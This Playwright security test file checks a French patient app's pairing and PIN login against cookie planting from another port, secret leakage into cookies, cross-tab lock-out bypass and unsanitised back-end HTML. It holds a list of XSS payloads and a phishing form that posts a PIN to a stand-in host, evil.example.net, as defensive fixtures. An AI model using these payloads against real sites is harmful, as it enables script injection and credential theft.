// The app tried from outside: another site of the host planting state in the
// cookie mirror, the cookies after a pairing, the lock-out across tabs, the
// guard while the unlock check is pending, hostile markup from the back end.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { type Page } from '@playwright/test';
import { test, expect, expectAccessible, override, resetStubAndWatchConsole, step, stubLog, stubState } from './support';

const SMS_CODE = '246810';
const PIN = '2468';
const WRONG_PIN = '1357';
const PATIENT = { login: 'demo.patient', otp: 'Velo-2027' };

test.use({ locale: 'fr-FR' });
resetStubAndWatchConsole();

async function typeOnKeypad(page: Page, pin: string, options: { force?: boolean } = {}): Promise<void> {
  const keypad = page.getByRole('group', { name: 'Clavier du code PIN' });
  for (const digit of pin) await keypad.getByRole('button', { name: digit, exact: true }).click(options);
}

/** The whole pairing road by one-time password, ending paired under `PIN`. */
async function pair(page: Page): Promise<void> {
  await page.goto('./#/login');
  await page.getByLabel('Identifiant').fill(PATIENT.login);
  await page.getByLabel('Mot de passe', { exact: true }).fill(PATIENT.otp);
  await page.getByRole('button', { name: 'Se connecter' }).click();
  await page.getByRole('button', { name: 'J’accepte les conditions' }).click();
  await page.getByRole('button', { name: 'Oui' }).click();
  await page.getByRole('button', { name: 'Recevoir le code par SMS' }).click();
  await page.getByLabel('Saisissez le code reçu').fill(SMS_CODE);
  await page.getByRole('button', { name: 'Valider le code' }).click();
  await page.getByRole('button', { name: 'Choisir mon code PIN' }).click();
  await typeOnKeypad(page, PIN);
  await page.getByRole('button', { name: 'Valider mon code PIN' }).click();
  await expect(step(page, '40_PAIRING_SUCCESS')).toBeVisible();
}

/** A fresh start of the sign-in of a paired device: the keypad. */
async function restart(page: Page): Promise<void> {
  await page.goto('./#/login');
  await page.reload();
  await expect(step(page, '50_ALREADY_PAIRED_WITH_PIN')).toBeVisible();
}

interface Site {
  origin: string;
  hits: string[];
  close(): Promise<void>;
}

/** Another site on another port of 127.0.0.1: its page plants `cookie`; every request it gets is noted. */
async function otherSite(cookie: (origin: string) => string): Promise<Site> {
  const hits: string[] = [];
  let origin = '';
  const server: Server = createServer((req, res) => {
    hits.push(req.url ?? '');
    if (req.url === '/') {
      res.setHeader('Content-Type', 'text/html; charset=utf-8');
      res.end(`<!doctype html><title>Autre site</title><script>document.cookie = ${JSON.stringify(cookie(origin))};</script><p>planted</p>`);
      return;
    }
    res.setHeader('Content-Type', 'text/javascript');
    res.end('window.__foreignScript = true;');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { origin, hits, close: () => new Promise((resolve) => server.close(() => resolve())) };
}

test.describe('the cookie mirror', () => {
  test('a page on another port of the host plants a dispatcher, script addresses, a pairing status and a token: the app ignores them all', async ({ page, request }) => {
    const site = await otherSite((origin) => {
      const planted = {
        'api-data': JSON.stringify({ baseUrl: origin, prefix: '/api/v1' }),
        'nuvela-specific-config': JSON.stringify({ dispatcher: `${origin}/dispatcher`, mapsScriptUrl: `${origin}/maps.js`, googleMapsApiKey: 'k', videoPlayerScriptUrl: `${origin}/player.js` }),
        pairingStatus: '10_STARTED',
        'nuvela-tmp-token': 'planted-token',
      };
      return `nuvela.data.persitent=${encodeURIComponent(JSON.stringify(planted))}; path=/; max-age=3600`;
    });
    try {
      await page.goto(`${site.origin}/`);
      await expect(page.getByText('planted')).toBeVisible();
      expect((await page.context().cookies()).map((c) => c.name)).toContain('nuvela.data.persitent');
      site.hits.length = 0;

      await page.goto('./#/login');
      // Not paired: the welcome step, no resume of the planted pairing.
      await expect(step(page, '01_WELCOME_OTP')).toBeVisible();
      expect(await stubLog(request, '/pairing/getPairingStatus')).toEqual([]);
      // The build's dispatcher and back end served; the other site got nothing, and ran nothing here.
      expect(await stubLog(request, '/dispatcher')).not.toHaveLength(0);
      expect(await stubLog(request, '/utils/ping')).not.toHaveLength(0);
      expect(site.hits).toEqual([]);
      expect(await page.evaluate(() => (window as unknown as { __foreignScript?: boolean }).__foreignScript)).toBeUndefined();
      expect(await page.evaluate(() => localStorage.getItem('pairingStatus'))).toBeNull();
      // The planted cookie is rewritten without what it may not carry.
      const mirror = (await page.context().cookies()).find((c) => c.name === 'nuvela.data.persitent');
      expect(JSON.parse(decodeURIComponent(mirror?.value ?? '{}'))).toEqual({});
    } finally {
      await site.close();
    }
  });

  test('after a full pairing and unlock, no cookie holds a key, salt, token or login', async ({ page, request, context }) => {
    await pair(page);
    await restart(page);
    await typeOnKeypad(page, PIN);
    await expect(page).toHaveURL(/#\/app\/home/);

    const { devices } = await stubState<{ devices: Array<{ deviceId: string; deviceKey: string }> }>(request);
    const map = JSON.parse((await page.evaluate(() => localStorage.getItem('encryptedDeviceKeys'))) ?? '{}') as Record<string, { key: string; salt: string }>;
    const salt = await page.evaluate(() => localStorage.getItem('nuvela-encryption-salt'));
    const [{ body }] = await stubLog(request, '/pairing/setPin');
    const secrets = [devices[0].deviceKey, map.PIN_AUTH.key, map.PIN_AUTH.salt, salt ?? '', body.key, PATIENT.login, PATIENT.otp, PIN];
    const cookies = (await context.cookies()).map((c) => `${c.name}=${decodeURIComponent(c.value)}`).join('; ');
    for (const secret of secrets) expect(cookies, 'cookies holding a secret').not.toContain(secret);
  });
});

test.describe('the lock-out', () => {
  test('a wrong-PIN delay in one tab holds a tab opened before it', async ({ page, context, request }) => {
    await pair(page);
    await restart(page);
    const earlier = await context.newPage();
    await earlier.goto('./#/login');
    await expect(step(earlier, '50_ALREADY_PAIRED_WITH_PIN')).toBeVisible();

    // Two refusals are free; the third waits.
    await page.evaluate(() => localStorage.setItem('nuvela-wrong-consecutive-attempts', '5'));
    await typeOnKeypad(page, WRONG_PIN);
    await expect(step(page, '50_ALREADY_PAIRED_WITH_PIN').getByText(/Veuillez patienter 8 seconde/)).toBeVisible();
    const checks = (await stubLog(request, '/utils/auth')).length;

    // The earlier tab showed no delay; its first press finds the stored one.
    await typeOnKeypad(earlier, PIN.slice(0, 1));
    await expect(step(earlier, '50_ALREADY_PAIRED_WITH_PIN').getByText(/Veuillez patienter \d seconde/)).toBeVisible();
    await typeOnKeypad(earlier, PIN, { force: true });
    expect((await stubLog(request, '/utils/auth')).length).toBe(checks);
    await expect(earlier).toHaveURL(/#\/login/);
  });

  test('a delayed "/utils/auth" keeps "#/app/home" out of reach until it accepts', async ({ page, request }) => {
    await pair(page);
    await restart(page);
    await override(request, { path: '/utils/auth', delay: 2500, times: 1 });
    await typeOnKeypad(page, PIN);
    await expect(page.getByText('Vérification en cours')).toBeVisible();
    await page.evaluate(() => (location.hash = '#/app/home'));
    await expect(page).toHaveURL(/#\/login/);
    await expect(step(page, '50_ALREADY_PAIRED_WITH_PIN')).toBeVisible();
    // Once the back end accepted, the app goes on by itself.
    await expect(page).toHaveURL(/#\/app\/home/, { timeout: 10_000 });
  });
});

test.describe('hostile markup from the back end, in Chromium', () => {
  const PAYLOADS = [
    '<img src="x" alt="" onerror="window.__owned = 1">',
    '<svg><script>window.__owned = 2</script></svg>',
    '<math><mtext><table><mglyph><style><img src="x" onerror="window.__owned = 3"></style></mglyph></table></mtext></math>',
    '<noscript><p title="</noscript><img src=x onerror=window.__owned=4>"></p></noscript>',
    '<a id="js-link" href="javascript:window.__owned = 5">lien</a>',
    '<iframe srcdoc="<script>parent.__owned = 6</script>"></iframe>',
    '<details open ontoggle="window.__owned = 7"><summary>s</summary></details>',
    '<object data="javascript:window.__owned = 8"></object>',
    '<video><source onerror="window.__owned = 9"></video>',
    '<svg/onload="window.__owned = 10">',
    // A fake sign-in: a form with a password field, a style sheet, a frame of another site.
    '<form id="phish" action="https://evil.example.net/steal" method="post"><p>Confirmez votre code PIN</p><input type="password" name="pin" autofocus><button type="submit">Valider</button></form>',
    '<p>Texte</p><style>body { visibility: hidden }</style>',
    '<iframe src="https://evil.example.net/login" style="position:fixed;inset:0;width:100%;height:100%"></iframe>',
    '<base href="https://evil.example.net/">',
    '<meta http-equiv="refresh" content="0;url=https://evil.example.net/">',
  ];
  const KEPT = '<h2 id="kept-title">Accueil</h2><p id="kept-style" style="color: rgb(0, 95, 127)">Demandez vos identifiants.</p><iframe id="video" src="https://player.video.example/embed/42" title="Vidéo" width="320" height="180"></iframe>';

  test('nothing runs, no form, field, style sheet or foreign frame is left; the structure, inline styles and the video player stay', async ({ page, request }) => {
    await page.route('https://player.video.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Lecteur</title>' }));
    await page.route('https://evil.example.net/**', (route) => route.fulfill({ contentType: 'text/html', body: '<script>parent.__owned = "frame"</script>' }));
    await override(request, { path: '/settings/noAccount', body: { content: KEPT + PAYLOADS.join('') } });
    await page.goto('./#/login');
    await page.getByRole('button', { name: 'Je n’ai pas de compte' }).click();
    const block = step(page, '00_NO_ACCOUNT');
    await expect(block.locator('#kept-title')).toHaveText('Accueil');

    await expect(block.locator('#kept-style')).toHaveAttribute('style', 'color: rgb(0, 95, 127)');
    const video = block.locator('iframe');
    await expect(video).toHaveCount(1);
    await expect(video).toHaveAttribute('src', 'https://player.video.example/embed/42');
    await expect(video).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-presentation');
    for (const selector of ['form', 'input', 'button', 'textarea', 'select', 'style', 'script', 'object', 'base', 'meta', '[srcdoc]', 'a[href^="javascript"]']) {
      await expect(block.locator(`.zo-trusted-html ${selector}`), selector).toHaveCount(0);
    }
    expect(await block.locator('.zo-trusted-html').evaluate((root) => [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')))).toEqual([]);
    await block.locator('#js-link').click();
    expect(await page.evaluate(() => (window as unknown as { __owned?: unknown }).__owned)).toBeUndefined();
    await expect(page.locator('body')).toBeVisible();
    await expectAccessible(page);
  });
});
